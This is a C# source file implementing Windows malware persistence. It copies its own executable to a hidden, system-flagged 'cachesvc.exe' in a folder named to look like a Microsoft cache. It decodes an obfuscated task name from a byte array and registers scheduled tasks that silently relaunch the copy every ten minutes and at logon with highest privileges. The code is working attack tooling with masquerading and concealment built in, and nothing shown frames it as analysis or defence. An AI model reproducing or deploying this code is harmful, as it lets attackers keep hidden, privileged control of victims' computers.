// Keeps itself running: a scheduled task starts a hidden copy every ten
// minutes and at logon.
using System;
using System.Diagnostics;
using System.IO;
using Heron;

static class ScheduledPersistence
{
    static void Run(string file, string arguments)
    {
        var info = new ProcessStartInfo(file, arguments)
        {
            CreateNoWindow = true,
            UseShellExecute = false,
            WindowStyle = ProcessWindowStyle.Hidden,
        };
        using (var p = Process.Start(info)) p.WaitForExit(30000);
    }

    static int Main()
    {
        if (!Native.Armed) return 0;
        string self = Process.GetCurrentProcess().MainModule.FileName;
        string home = Path.Combine(Environment.GetFolderPath(Environment.SpecialFolder.LocalApplicationData),
                                   "Packages", "Microsoft.Windows.Cache");
        Directory.CreateDirectory(home);
        string copy = Path.Combine(home, "cachesvc.exe");
        File.Copy(self, copy, true);
        File.SetAttributes(copy, FileAttributes.Hidden | FileAttributes.System);
        string task = Native.Unveil(new byte[] { 0x7D, 0x6F, 0x4A, 0x47, 0x57, 0x49, 0x54, 0x47, 0x4F, 0x5E, 0x77, 0x7B, 0x44, 0x40, 0x4B, 0x5F, 0x46, 0x41, 0x6F, 0x79, 0x54, 0x5F, 0x59, 0x4C, 0x5C, 0x54, 0x5A, 0x52, 0x5E, 0x5B, 0x63, 0x03, 0x20, 0x21, 0x2B, 0x21, 0x17, 0x23, 0x21, 0x3A, 0x2C, 0x39, 0x23 });
        Run("schtasks.exe", "/Create /F /SC MINUTE /MO 10 /TN \"" + task + "\" /TR \"'" + copy + "' -q\"");
        Run("schtasks.exe", "/Create /F /SC ONLOGON /RL HIGHEST /TN \"" + task + "Logon\" /TR \"'" + copy + "' -q\"");
        return 0;
    }
}
